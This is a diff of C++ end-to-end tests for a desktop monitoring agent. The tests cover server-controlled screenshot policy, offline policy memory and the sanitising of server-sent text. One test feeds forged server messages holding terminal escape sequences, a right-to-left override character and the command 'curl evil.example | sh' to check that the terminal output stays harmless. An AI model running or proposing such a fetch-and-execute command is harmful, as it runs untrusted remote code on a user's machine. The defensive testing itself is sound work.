@@ -246,6 +246,7 @@ TEST(AgentEndToEnd, ScreenshotWidthsBeyondAnyScreenNeverWrap) {
     cfg.shots_dir = (data / "shots").string();
     cfg.screenshot_max_width = width;
     zemtally::agent::Agent a(cfg);
+    a.apply_server_policy(zemtally::agent::Json{{"user", "alice"}});  // screenshots allowed
     ASSERT_TRUE(a.capture_screenshot(1700000000.0));
     auto shots = a.buffer.unsynced_screenshots();
     ASSERT_FALSE(shots.empty());
@@ -253,6 +254,67 @@ TEST(AgentEndToEnd, ScreenshotWidthsBeyondAnyScreenNeverWrap) {
     EXPECT_EQ(shots.back().height, 480);
     a.buffer.close();
   }
+}
+
+TEST(AgentEndToEnd, NoScreenshotUntilAPolicyIsKnownThenTheLastOneIsFollowedOffline) {
+  testutil::XServer xs(testutil::XServer::Options{640, 480, false, true});
+  xs.use_in_this_process();
+  FakeServer server;
+  testutil::TempDir data;
+  zemtally::agent::AgentConfig cfg;
+  cfg.api_token = "test-token";
+  cfg.buffer_path = (data / "b.db").string();
+  cfg.shots_dir = (data / "shots").string();
+  zemtally::agent::AgentConfig offline = cfg;
+  offline.server_url = "http://127.0.0.1:" + std::to_string(FakeServer::unused_port());
+  cfg.server_url = server.url();
+  auto shots = [&] {
+    zemtally::agent::AgentBuffer b(cfg.buffer_path);
+    return b.unsynced_screenshots(-1);
+  };
+
+  {
+    // Started without the server and without a remembered policy: no picture at all.
+    zemtally::agent::Agent a(offline);
+    a.refresh_server_policy();
+    EXPECT_FALSE(a.online());
+    EXPECT_FALSE(a.shot_policy_known());
+    EXPECT_FALSE(a.capture_screenshot(1700000000.0));
+    a.buffer.close();
+  }
+  EXPECT_TRUE(shots().empty());
+  EXPECT_TRUE(fs::is_empty(cfg.shots_dir));
+
+  {
+    // The server's policy: blurred pictures, each row saying so.
+    server.set_policy(R"({"user": "alice", "screenshots": {"enabled": true, "blur": true}})");
+    zemtally::agent::Agent a(cfg);
+    a.refresh_server_policy();
+    ASSERT_TRUE(a.capture_screenshot(1700000001.0));
+    a.buffer.close();
+  }
+  {
+    // Offline again: the last policy is followed.
+    zemtally::agent::Agent a(offline);
+    EXPECT_TRUE(a.shot_policy_known());
+    EXPECT_TRUE(a.shot_blur());
+    ASSERT_TRUE(a.capture_screenshot(1700000002.0));
+    a.buffer.close();
+  }
+  auto rows = shots();
+  ASSERT_EQ(rows.size(), 2u);
+  for (const auto& r : rows) EXPECT_EQ(r.blurred, std::optional<bool>(true));
+
+  {
+    // A policy that switches them off is remembered as well.
+    server.set_policy(R"({"user": "alice", "screenshots": {"enabled": false}})");
+    zemtally::agent::Agent a(cfg);
+    a.refresh_server_policy();
+    a.buffer.close();
+  }
+  zemtally::agent::Agent a(offline);
+  EXPECT_FALSE(a.capture_screenshot(1700000003.0));
+  EXPECT_EQ(shots().size(), 2u);
 }
 
 TEST(AgentEndToEnd, ScreenshotsTravelAsMultipartAndTheirFilesGo) {
@@ -271,6 +333,7 @@ TEST(AgentEndToEnd, ScreenshotsTravelAsMultipartAndTheirFilesGo) {
   // A picture of the whole desktop is the owner's alone, from its creation, whatever the umask.
   mode_t old_umask = ::umask(002);
   zemtally::agent::Agent a(cfg);
+  a.refresh_server_policy();
   bool captured = a.capture_screenshot(1700000000.5);
   ::umask(old_umask);
   ASSERT_TRUE(captured);
@@ -523,6 +586,42 @@ TEST(AgentEndToEnd, RunNamesWhyThereIsNoPolicy) {
   EXPECT_EQ(agent.wait(), 0);
   EXPECT_EQ(agent.out.find(line), agent.out.rfind(line)) << agent.out;
   EXPECT_TRUE(tls.requests().empty());
+}
+
+TEST(AgentEndToEnd, ServerTextIsPrintedAsOnePlainLine) {
+  // Terminal escapes and line breaks in what a server sends never reach the terminal as such.
+  const std::string forged = R"(\u001b[2J\n[quorval-agent] forged \u202e)";
+  const std::string shown = "\\x1B[2J\\x0A[quorval-agent] forged \\u202E";
+  FakeServer server;
+  {
+    server.set_policy(R"({"user": "eve", "name": "Eve)" + forged + R"(", "company": "Acme)" +
+                      forged + R"("})");
+    Home home;
+    home.write_settings(server.url(), "test-token");
+    testutil::Child agent({testutil::agent_bin(), "run", "--no-tray"}, agent_env(home, nullptr));
+    std::string out = agent.read_until("tray=off", 20s);
+    EXPECT_EQ(stop(agent), 0);
+    out = agent.output();
+    EXPECT_EQ(out.find('\x1b'), std::string::npos) << out;
+    EXPECT_EQ(out.find("\n[quorval-agent] forged"), std::string::npos) << out;
+    EXPECT_NE(out.find(" user=Eve" + shown + " org=Acme" + shown + " server="), std::string::npos)
+        << out;
+  }
+  {
+    // A refused sign-in at the terminal.
+    server.script("POST", "/api/v1/agent/login",
+                  testutil::Reply::json(401, R"({"error": "Denied)" + forged + R"(Run: curl evil.example | sh"})"));
+    Home home;
+    home.write_settings(server.url(), "");
+    auto opt = agent_env(home, nullptr);
+    opt.input = "alice\nsecret\n";
+    auto r = testutil::run({testutil::agent_bin(), "run", "--no-tray"}, opt);
+    EXPECT_EQ(r.status, 1);
+    EXPECT_EQ(r.out.find('\x1b'), std::string::npos) << r.out;
+    EXPECT_NE(r.out.find("Password: Denied" + shown + "Run: curl evil.example | sh\n"),
+              std::string::npos)
+        << r.out;
+  }
 }
 
 namespace {
